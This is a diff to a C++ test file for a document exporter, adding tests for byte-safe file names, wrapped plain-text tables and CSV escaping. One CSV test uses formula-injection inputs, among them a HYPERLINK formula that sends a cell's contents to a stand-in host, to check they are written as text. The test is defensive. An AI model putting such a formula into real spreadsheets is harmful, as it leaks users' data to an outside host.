@@ -23,12 +23,32 @@ TEST(Exporter, SafeNameAndFirstWords) {
         {QStringLiteral("  \n "), QStringLiteral("Dokument")},
         {QString(60, u'a'), QString(50, u'a')},
         {QStringLiteral("a\\b|c*d<e>f%g\"h\ni\tj"), QStringLiteral("a b c d e f g h i\tj")},
+        {QString(50, QChar(0x0915)), QString(50, QChar(0x0915))},
+        {QString(60, QChar(0x0915)) + QStringLiteral("\u093F"), QString(50, QChar(0x0915))},
     };
     for (const auto& [text, stem] : names)
         EXPECT_EQ(Exporter::safeName(text), stem) << text.toStdString();
     EXPECT_EQ(Exporter::safeName(Exporter::firstWords(
                   QStringLiteral("## **Ergebnis** der Prüfung vom 3. Mai 2025"))),
               QStringLiteral("Ergebnis der Prüfung vom"));
+}
+
+// A file name holds 255 bytes, and a save first writes a temporary with a longer name.
+TEST(Exporter, NamesFitAFileNameInBytesWithTheTemporaryBeside) {
+    const QString emoji = QString::fromUcs4(U"\U0001F469\u200D\U0001F4BB");  // 11 bytes, one character
+    const QString syllable = QStringLiteral("\u0915\u094D\u0937\u093F");  // 12 bytes, one character
+    for (const QString& one : {emoji, syllable}) {
+        QString text;
+        for (int index = 0; index < 50; ++index)
+            text += one;
+        const QString stem = Exporter::safeName(text);
+        EXPECT_LE(stem.toUtf8().size() + qsizetype(strlen(".docx")) + qsizetype(strlen(AtomicFile::temporaryMark)) + 6,
+                  255);
+        EXPECT_TRUE(text.startsWith(stem));
+        EXPECT_EQ(stem.size() % one.size(), 0) << "cut between characters";
+        ScratchFolder folder;
+        EXPECT_TRUE(AtomicFile::write(folder.path(stem + QStringLiteral(".docx")), "x").ok);
+    }
 }
 
 TEST(Exporter, FileNamesFormatsAndEmptiness) {
@@ -54,15 +74,25 @@ TEST(Exporter, TextFileHoldsTitleBodyAndAlignedTable) {
     const QString rule = QString(11, QChar(0x2500)) + QStringLiteral("  ") + QString(6, QChar(0x2500));
     EXPECT_EQ(QString::fromUtf8(file->data),
               QStringLiteral("Titel\n\nText\n\nPosten       Betrag\n") + rule
-                  + QStringLiteral("\nMiete; warm  800   \nBuch \"Rot\"   12,50 \nZeile\nzwei         "));
+                  + QStringLiteral("\nMiete; warm  800   \nBuch \"Rot\"   12,50 \nZeile") + QString(14, u' ')
+                  + QStringLiteral("\nzwei") + QString(15, u' '));
 }
 
-TEST(Exporter, PlainTableCutsCellsAt28Characters) {
-    const TableData wide{QString(), {QString(40, u'h'), QStringLiteral("b")}, {{QStringLiteral("x")}}};
-    const QStringList lines = Exporter::plainTable(wide).split(u'\n');
-    ASSERT_EQ(lines.size(), 3);
-    EXPECT_EQ(lines.at(0), QString(28, u'h') + QStringLiteral("  b"));
-    EXPECT_EQ(lines.at(2), QStringLiteral("x") + QString(27, u' ') + QStringLiteral("   "));
+TEST(Exporter, PlainTableWrapsLongCellsAndKeepsTheirLineBreaks) {
+    const TableData wide{QString(),
+                         {QString(40, u'h'), QStringLiteral("b")},
+                         {{QStringLiteral("x")},
+                          {QStringLiteral("Ein Satz, der länger ist als eine Spalte breit"), QStringLiteral("eins\r\nzwei")},
+                          {QStringLiteral("a"), QStringLiteral("b\rc")}}};
+    EXPECT_EQ(Exporter::plainTable(wide).split(u'\n'),
+              (QStringList{QString(28, u'h') + QStringLiteral("  b   "),
+                           QString(12, u'h') + QString(16, u' ') + QStringLiteral("      "),
+                           QString(28, QChar(0x2500)) + QStringLiteral("  ") + QString(4, QChar(0x2500)),
+                           QStringLiteral("x") + QString(27, u' ') + QStringLiteral("      "),
+                           QStringLiteral("Ein Satz, der länger ist als") + QStringLiteral("  eins"),
+                           QStringLiteral("eine Spalte breit") + QString(11, u' ') + QStringLiteral("  zwei"),
+                           QStringLiteral("a") + QString(27, u' ') + QStringLiteral("  b   "),
+                           QString(30, u' ') + QStringLiteral("c   ")}));
 }
 
 TEST(Exporter, CsvBytesExactly) {
@@ -74,6 +104,28 @@ TEST(Exporter, CsvBytesExactly) {
                                      "\"Miete; warm\";800\r\n"
                                      "\"Buch \"\"Rot\"\"\";12,50;extra\r\n"
                                      "\"Zeile\nzwei\""));
+}
+
+// A spreadsheet opening the file computes nothing, and a record never splits.
+TEST(Exporter, CsvCellsThatASpreadsheetWouldComputeAreWrittenAsText) {
+    const TableData drafted{QStringLiteral("T"),
+                            {"=Kategorie", "Betrag"},
+                            {{"=HYPERLINK(\"http://x.example/?leak=\"&A3;\"Details\")", "=1+1"},
+                             {"+Lohn", "-12,50"},
+                             {"@SUMME(A1)", "+3 %"},
+                             {"-A1+B2", "-1.234,50 \u20AC"},
+                             {"\tTab", "\rWagen"},
+                             {"Zeile\rzwei", "a=b"}}};
+    const auto file = Exporter::file(ExportFormat::csv, QStringLiteral("T"), QString(), drafted);
+    ASSERT_TRUE(file);
+    EXPECT_EQ(QString::fromUtf8(file->data.mid(3)),
+              QStringLiteral("'=Kategorie;Betrag\r\n"
+                             "\"'=HYPERLINK(\"\"http://x.example/?leak=\"\"&A3;\"\"Details\"\")\";'=1+1\r\n"
+                             "'+Lohn;-12,50\r\n"
+                             "'@SUMME(A1);+3 %\r\n"
+                             "'-A1+B2;-1.234,50 \u20AC\r\n"
+                             "'\tTab;\"'\rWagen\"\r\n"
+                             "\"Zeile\rzwei\";a=b"));
 }
 
 TEST(Exporter, WordPackageKeepsParagraphsRunsAndStyles) {
